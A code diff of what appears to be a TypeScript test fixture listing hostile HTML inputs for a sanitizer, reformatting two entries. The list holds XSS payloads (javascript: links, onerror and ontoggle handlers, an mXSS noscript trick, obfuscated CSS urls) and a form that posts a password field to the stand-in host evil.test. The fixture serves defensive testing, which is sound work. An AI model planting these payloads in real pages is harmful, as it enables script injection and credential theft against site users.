@@ -8,7 +8,10 @@ export const hostile: [string, string][] = [
   ['srcdoc iframe', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
   ['object', '<object data="https://evil.test/x.swf"></object>'],
   ['embed', '<embed src="https://evil.test/x.swf">'],
-  ['form with button', '<form action="https://evil.test/"><input name="pw"><button formaction="https://evil.test/">提交</button></form>'],
+  [
+    'form with button',
+    '<form action="https://evil.test/"><input name="pw"><button formaction="https://evil.test/">提交</button></form>',
+  ],
   ['javascript link', '<a href="javascript:window.__pwned=1">点这里</a>'],
   ['background url', '<p style="background:url(https://evil.test/track.png)">x</p>'],
   ['escaped url', '<p style="color:red;background:u\\rl(https://evil.test/t.png)">x</p>'],
@@ -21,7 +24,10 @@ export const hostile: [string, string][] = [
   ['link stylesheet', '<link rel="stylesheet" href="https://evil.test/x.css"><p>x</p>'],
   ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
   ['base href', '<base href="https://evil.test/"><p>x</p>'],
-  ['table background', '<table background="javascript:window.__pwned=1"><tr><td background="https://evil.test/a.png">x</td></tr></table>'],
+  [
+    'table background',
+    '<table background="javascript:window.__pwned=1"><tr><td background="https://evil.test/a.png">x</td></tr></table>',
+  ],
   ['details toggle', '<details open ontoggle="window.__pwned=1"><summary>x</summary></details>'],
   ['video source error', '<video><source onerror="window.__pwned=1"></video>'],
   ['mXSS noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
